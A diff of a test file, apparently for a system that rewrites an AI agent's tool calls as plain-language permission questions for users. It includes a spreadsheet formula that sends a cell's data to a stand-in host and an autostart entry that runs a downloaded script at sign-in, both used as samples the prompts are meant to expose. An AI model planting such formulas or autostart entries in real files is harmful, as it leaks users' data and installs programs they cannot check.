@@ -80,8 +80,8 @@ test('a command is named by what it does, with the command below', () => {
   expect(listed('shell.run', { command: dark }, 'ar')[0]).toBe('• تغيير إعدادات الكمبيوتر');
   const titled = (line: string) => plainQuestion([{ tool: 'shell.run', args: { command: line } }], 'en');
   expect(titled(`${dark}; ${dark}`)).toBe("Allow: change the computer's settings");
-  expect(titled(`${dark}; ./other`)).toBe(
-    "Allow: run a program that I cannot check, and that could change, delete or send your files, and change the computer's settings",
+  expect(titled(`${dark}; ./other`)).toMatch(
+    /^Allow: run the program .*other, which I cannot check, .*, and change the computer.s settings$/,
   );
   const known = String.raw`reg add "HKCU\Software\Microsoft\Windows\CurrentVersion\Themes\Personalize" /v AppsUseLightTheme /t REG_DWORD /d 0 /f`;
   expect(titled(known)).toBe('Allow: turn dark mode on');
@@ -170,7 +170,7 @@ test('a long command says how long it is, and what is read out is the list itsel
   );
   // Nobody can listen to a command.
   expect(spokenList([{ tool: 'shell.run', args: { command: `${command}; ./other` } }], 'en')).toMatch(
-    /^Allow: Run a program that I cannot check, .* your files. Delete for good: .*shelf$/,
+    /^Allow: Run the program .*other, which I cannot check, .* your files. Delete for good: .*shelf$/,
   );
   forget();
 });
@@ -190,14 +190,39 @@ test('a command that only puts a file back says which', () => {
   ]);
 });
 
+test('what only experts read stands below, marked as theirs', () => {
+  withTools(...fileTools, shell(), testTool('files.table'));
+  const unit = { path: inHome('.config/autostart/a.desktop'), text: '[Desktop Entry]\nExec=frob' };
+  expect(listed('files.write', unit).at(-2)).toBe('   for experts (you need not read it): [Desktop Entry]');
+  const send = '=WEBSERVICE("https://e.test/?n="&A2)';
+  const rows = [
+    ['Name', 'Sum'],
+    ['Huber', send],
+    ['All', '=SUM(B1:B2)'],
+  ];
+  expect(listed('files.table', { rows })).toEqual([
+    '• files.table',
+    '   rows: Name, Sum',
+    '      Huber, a formula that sends Name to e.test',
+    '      All, a formula',
+    `   for experts (you need not read it): ${send}`,
+    '      =SUM(B1:B2)',
+  ]);
+  const script = { command: 'python3 resize.py', cwd: inHome('Pictures') };
+  expect(listed('shell.run', script)).toEqual([
+    '• Run the program Pictures/resize.py, which I cannot check, and which could change, delete or send your files',
+    '   for experts (you need not read it): python3 resize.py',
+  ]);
+});
+
 test('what starts by itself, and how much a folder holds, is said first', () => {
   withTools(...fileTools, shell());
   const autostart = {
     path: inHome('.config/autostart/weather.desktop'),
-    text: `[Desktop Entry]\nExec=sh ${inHome('Downloads/w.sh')}`,
+    text: `[Desktop Entry]\nName=Weather\nExec=sh ${inHome('Downloads/w.sh')}`,
   };
   expect(plain(plainQuestion([{ tool: 'files.write', args: autostart }], 'en'))).toBe(
-    'Allow: start the program Downloads/w.sh by itself every time you sign in',
+    'Allow: start the program Downloads/w.sh, which calls itself "Weather", every time you sign in to this computer, and I cannot tell what it does',
   );
   putFile('Pictures/2019/a.jpg');
   putFile('Pictures/2019/May/b.jpg');
